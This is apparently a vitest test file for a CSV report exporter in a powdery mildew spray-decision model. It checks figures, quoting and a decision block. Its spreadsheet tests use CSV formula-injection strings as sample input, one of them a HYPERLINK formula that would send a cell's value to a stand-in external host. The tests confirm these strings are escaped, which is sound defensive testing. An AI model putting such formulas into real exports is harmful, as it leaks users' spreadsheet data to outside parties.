import { describe, expect, it } from 'vitest';
import { SummaryPlot } from '../models';
import { PowderyMildew } from '../powdery-mildew/powdery-mildew';
import { createSeededSource } from '../stats/random';
import { mean, quantileSorted } from '../stats/reference-statistics';
import { defaultScenario, seedLookups } from '../testing/model-fixtures';
import {
  DEFAULT_CSV_HEAD,
  readCsvWithPython,
  readCsvWithSpreadsheet,
} from '../testing/report-fixtures';
import { decisionAnswerLines, optionRanking } from '../decision/answer-lines';
import { answerFor } from '../decision/answer-sentence';
import { SprayOptions } from '../scenario/spray-options';
import { buildCsvReport, type CsvReportInput, DECISION_COLUMNS } from './csv-report';
import { csvField } from './csv-field';

/**
 * Months count from 0, so this is 5 March 2020 in local time, seven minutes past two in the
 * afternoon.
 */
const CREATED = new Date(2020, 2, 5, 14, 7, 9);

function seededResults(seed = 5): SummaryPlot[] {
  const model = new PowderyMildew(seedLookups(), createSeededSource(seed));
  model.calculate(defaultScenario());
  return model.getSummaryPlots();
}

/**
 * The changes are spread last, so a test replaces only the inputs it is about.
 */
function report(changes: Partial<CsvReportInput> = {}): string {
  return buildCsvReport({
    scenario: defaultScenario(),
    summaryPlots: seededResults(),
    name: 'Corvalen report',
    note: '',
    created: CREATED,
    ...changes,
  });
}

/** 10th percentile, mean and 90th percentile the plain way: a sorted copy. */
function figures(x: Float64Array): number[] {
  // Sorting works in place, so the copy keeps the draws in their order; a typed array sorts by
  // number without a comparator.
  const sorted = Float64Array.from(x).sort();
  return [quantileSorted(sorted, 0.1), mean(x), quantileSorted(sorted, 0.9)];
}

describe('buildCsvReport', () => {
  it('writes the default scenario as 30 lines, each ended by a line feed', () => {
    const text = report();
    expect(text.endsWith('\n'), 'last line ended').toBe(true);
    // Without the slice, the final line feed would leave an empty 31st entry.
    const lines = text.slice(0, -1).split('\n');
    expect(lines).toHaveLength(30);
    expect(lines.slice(0, 21)).toEqual(DEFAULT_CSV_HEAD);
    const titles = lines.slice(21).map((line) => line.split(',')[0]);
    expect(titles).toEqual(
      ['No spray', 'With spray', 'Chnage due to spray'].flatMap((condition) => [
        `Net return ($/ha) ${condition}`,
        `Loss to Powdery mildew ($/ha) ${condition}`,
        `Loss to Powdery mildew (t/ha) ${condition}`,
      ]),
    );
  });

  it('writes unrounded percentiles and means, the 10th under Minimum even for the third condition', () => {
    const plots = seededResults();
    const lines = report({ summaryPlots: plots }).split('\n').slice(21, 30);
    const fields = ['netReturn', 'lossValue', 'lossVolume'] as const;
    plots.forEach((plot, condition) =>
      fields.forEach((field, r) => {
        // Three rows per condition: the change in t/ha is condition 2, row 2, at 2 * 3 + 2 = 8.
        const line = lines[condition * 3 + r];
        const written = line.split(',').slice(1).map(Number);
        // The comparison is exact, so a figure rounded on its way into the text would fail here.
        expect(written, line).toEqual(figures(plot[field]));
      }),
    );
    // The change in loss is never positive, so its 10th percentile is the larger loss saved.
    const [min, , max] = lines[8].split(',').slice(1).map(Number);
    // Fails if the ends were swapped for this row, as setCellReversed does for the summary table.
    expect(min, lines[8]).toBeLessThan(max);
  });

  it('writes a negative zero as 0 and a figure below one millionth in exponent form', () => {
    // Four equal draws, so that the mean is exact too.
    const plots = [new SummaryPlot(4), new SummaryPlot(4), new SummaryPlot(4)];
    plots[0].netReturn.fill(-0);
    plots[0].lossValue.fill(2.5e-7);
    plots[0].lossVolume.fill(-0.000001);
    const lines = report({ summaryPlots: plots }).split('\n');
    expect(lines[21]).toBe('Net return ($/ha) No spray,0,0,0');
    expect(lines[22]).toBe('Loss to Powdery mildew ($/ha) No spray,2.5e-7,2.5e-7,2.5e-7');
    // One millionth itself still takes the decimal form; 2.5e-7 above lies below that limit.
    expect(lines[23]).toBe('Loss to Powdery mildew (t/ha) No spray,-0.000001,-0.000001,-0.000001');
  });

  it('quotes a name and a note that hold commas, quotes or line breaks, so a CSV reader gets them back', () => {
    const name = 'Paddock 7, "north"';
    const note = 'Sprayed once,\nrain on Tuesday\r\nsee "notes"';
    const text = report({ name, note });
    const rows = readCsvWithPython(text);
    expect(rows[0], 'name row').toEqual([name]);
    // The date and time are split at an unquoted comma, and the space before the hour stays part
    // of the third field.
    expect(rows[2], 'created row keeps its three fields').toEqual([
      'Created',
      '05/03/2020',
      ' 2:07:09 pm',
    ]);
    expect(rows[3], 'note row').toEqual(['Note', note]);
    // The note adds two line feeds to the text, yet being quoted it adds no rows.
    expect(rows).toHaveLength(30);
  });
});

describe('buildCsvReport in a spreadsheet', () => {
  it('opens every free-text cell that looks like a formula as text, and the figures as numbers', () => {
    const scenario = defaultScenario();
    scenario.cropGrowthStageText = '@SUM(1+1)';
    scenario.diseaseObservedText = '-2+3';
    const name = '=HYPERLINK("http://x.example/?"&B8,"Open")';
    const text = report({ scenario, name, note: '+1+1' });
    const cells = readCsvWithSpreadsheet(text);
    const formulas = cells.flat().filter((cell) => cell?.kind === 'formula');
    expect(formulas, 'cells taken as formulas').toEqual([]);
    expect(cells[0][0], 'name').toEqual({ kind: 'text', value: name });
    expect(cells[3][1], 'note').toEqual({ kind: 'text', value: '+1+1' });
    expect(cells[13][1], 'growth stage').toEqual({ kind: 'text', value: '@SUM(1+1)' });
    expect(cells[14][1], 'disease observed').toEqual({ kind: 'text', value: '-2+3' });
    for (let row = 21; row < 30; row++) {
      const kinds = cells[row].slice(1).map((cell) => cell.kind);
      expect(kinds, `summary row ${row + 1}`).toEqual(['number', 'number', 'number']);
    }
  });
});

/** A seeded run of the scenario and its two options' figures, as the screen has them. */
function withDecision(seed = 5, scenario = defaultScenario()) {
  const lookups = {
    ...seedLookups(),
    getSprayDecisionArray: () => [
      { name: 'One spray', value: 0.666667 },
      { name: 'Two sprays', value: 1 },
    ],
  };
  const model = new PowderyMildew(lookups, createSeededSource(seed));
  model.calculate(scenario);
  const decision = new SprayOptions(lookups as never).compare(scenario, model);
  return { scenario, summaryPlots: model.getSummaryPlots(), decision };
}

describe('the "Does spraying pay?" block', () => {
  it('follows the 30 lines, which stay as they were', () => {
    const { scenario, summaryPlots, decision } = withDecision();
    const plain = report({ scenario, summaryPlots });
    const text = report({ scenario, summaryPlots, decision });
    expect(text.startsWith(plain), 'the first 30 lines unchanged').toBe(true);
    const block = text.slice(plain.length).slice(0, -1).split('\n');
    expect(block.slice(0, 4)).toEqual([
      '',
      'Does spraying pay?',
      'Paddock,My paddock',
      'Option,Chosen,' + DECISION_COLUMNS.map(([label]) => label).join(','),
    ]);
    expect(block[4]).toMatch(/^One spray,yes,/);
    expect(block[5]).toMatch(/^Two sprays,no,/);
    expect(block[7]).toBe('Rank,Option,Mean net return ($/ha)');
    expect(block.slice(8, 11).map((line) => line.split(',')[0])).toEqual(['1', '2', '3']);
    const answer = answerFor(decision.options, decision.chosen);
    expect(block.slice(12)).toEqual(
      decisionAnswerLines(decision).map((line) => `Answer,${csvField(line)}`),
    );
    expect(block[12]).toBe(`Answer,${csvField(answer.sentence)}`);
  });

  it('opens in a spreadsheet with the figures as numbers equal to the decision, the words as text', () => {
    const scenario = Object.assign(defaultScenario(), { name: '=Creek, "east"' });
    const { summaryPlots, decision } = withDecision(7, scenario);
    const cells = readCsvWithSpreadsheet(report({ scenario, summaryPlots, decision }));
    expect(cells.flat().filter((cell) => cell?.kind === 'formula')).toEqual([]);
    expect(cells[32][1]).toEqual({ kind: 'text', value: '=Creek, "east"' });
    decision.options.forEach((figures, i) => {
      const row = cells[34 + i];
      DECISION_COLUMNS.forEach(([label, key], c) => {
        expect(row[2 + c].kind, label).toBe('number');
        // Gnumeric keeps a cell's number to 17 significant digits or more.
        expect(Number(row[2 + c].value), `${row[0].value} ${label}`).toBe(figures[key]);
      });
    });
    const ranking = optionRanking(decision)!;
    ranking.forEach((option, i) => {
      expect(cells[38 + i][1].value).toBe(option.name);
      expect(Number(cells[38 + i][2].value)).toBe(option.meanNetReturn);
    });
    const lines = decisionAnswerLines(decision);
    expect(cells.slice(42).map((row) => row[1])).toEqual(
      lines.map((value) => ({ kind: 'text', value })),
    );
  });
});

describe('csvField', () => {
  it.each([
    ['plain', 'plain'],
    ['', ''],
    [' (0.6 - 1.2 t/ha)', ' (0.6 - 1.2 t/ha)'],
    ['a,b', '"a,b"'],
    ['say "x"', '"say ""x"""'],
    ['two\nlines', '"two\nlines"'],
    ['carriage\rreturn', '"carriage\rreturn"'],
    ['=1+1', "'=1+1"],
    ['+1+1', "'+1+1"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\t=1+1', "'\t=1+1"],
    ['\r=1+1', '"\'\r=1+1"'],
    ['=A1,B1', '"\'=A1,B1"'],
    ['a=1', 'a=1'],
    ['\u001b[31mred\u001b[0m', '\ufffd[31mred\ufffd[0m'],
    ['bell\u0007, nul\u0000, csi\u009b', '"bell\ufffd, nul\ufffd, csi\ufffd"'],
    ['\u0000=1', '\ufffd=1'],
    ['tab\tkept', 'tab\tkept'],
  ])('%j is written %j', (text, expected) => {
    expect(csvField(text)).toBe(expected);
  });
});
